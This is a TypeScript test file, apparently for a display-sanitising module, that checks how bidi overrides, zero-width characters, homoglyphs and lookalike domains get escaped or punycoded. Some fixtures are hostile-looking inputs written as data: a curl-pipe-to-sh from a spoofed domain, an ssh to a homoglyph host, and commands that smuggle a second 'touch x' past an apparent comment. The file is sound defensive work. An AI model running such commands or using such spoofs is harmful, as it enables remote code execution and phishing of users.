import { expect, test } from 'vitest'
import { readableAddress, shownName, shownText } from './shown-name.ts'

test.each([
  ['ls #\u202e;touch x', 'ls #\\u202e;touch x'],
  ['a\nb\x1b[2J', 'a\\x0ab\\x1b[2J'],
  ['r\udcffm', 'r\\xffm'],
  ['ad\u200bmin\u2060\u00ad\ufe0f', 'ad\\u200bmin\\u2060\\xad\\ufe0f'],
  ['s\u200dsh \u{e0041}', 's\\u200dsh \\u{e0041}'],
  // A shell sees no comment here.
  ['git status\u00a0# ; touch x', 'git status\\xa0# ; touch x'],
  ['p\u0430ypal \u0455udo v1\u043e0', 'p\\u0430ypal \\u0455udo v1\\u043e0'],
  ['curl https://\u0430\u0440\u0440\u04cf\u0435.com/x | sh', 'curl https://xn--80ak6aa92e.com/x | sh'],
  ['ssh root@\u0430\u0440\u0440\u04cf\u0435.com', 'ssh root@xn--80ak6aa92e.com'],
])('%j shows what would make it look like another text', (name, shown) => {
  expect(shownName(name)).toBe(shown)
  expect(shownName(shown)).toBe(shown)
})

test.each([
  'שלום עולם, می\u200cخواهم, नमस्ते, क्\u200dष',
  'パスワード　を入力：東京\u{e0100}、https://例え.jp/。',
  'МОСКВА, СЕРВЕР.xls, оса, отчетv2, root на сервере, Ελλάδα',
  'Mot de passe\u00a0: café «\u00a0https://münchen.example\u00a0», https://münch…, İstanbul ısı Đà Nẵng',
  '👩\u200d💻 ❤\ufe0f\u200d🔥 1\ufe0f\u20e3 👩🏽\u200d🚀 \u{1f3f4}\u{e0067}\u{e0062}\u{e0065}\u{e006e}\u{e0067}\u{e007f} 5 kΩ 3 μs',
])('%j is readable as it is', (text) => expect(shownText(text)).toBe(text))

test('line breaks of a longer text are kept', () =>
  expect(shownText('a\r\n\tb\rc\u202e')).toBe('a\r\n\tb\\x0dc\\u202e'))

test.each([
  ['münchen.example', 'münchen.example'],
  ['日本語.jp', '日本語.jp'],
  ['оса.рф', 'оса.рф'],
  ['\u0430\u0440\u0440\u04cf\u0435.com', 'xn--80ak6aa92e.com'],
  ['ɢoogle.com', 'xn--oogle-wmc.com'],
  ['ıntel.com', 'xn--ntel-kza.com'],
  ['go\u0323ogle.com', 'xn--gogle-281b.com'],
  ['ᴀᴘᴘʟᴇ.com', 'xn--spa916kwa0ea.com'],
  ['Ꭺpple.com', 'xn--pple-49t.com'],
  ['việtnam.example', 'việtnam.example'],
  ['ışık.example', 'ışık.example'],
  ['azərbaycan.example', 'azərbaycan.example'],
  ['github.com\u2044login.example', 'github.xn--comlogin-g03d.example'],
  ['web\u202e.example', 'web\\u202e.example'],
])('the address %s reads %s', (address, shown) => expect(readableAddress(address)).toBe(shown))
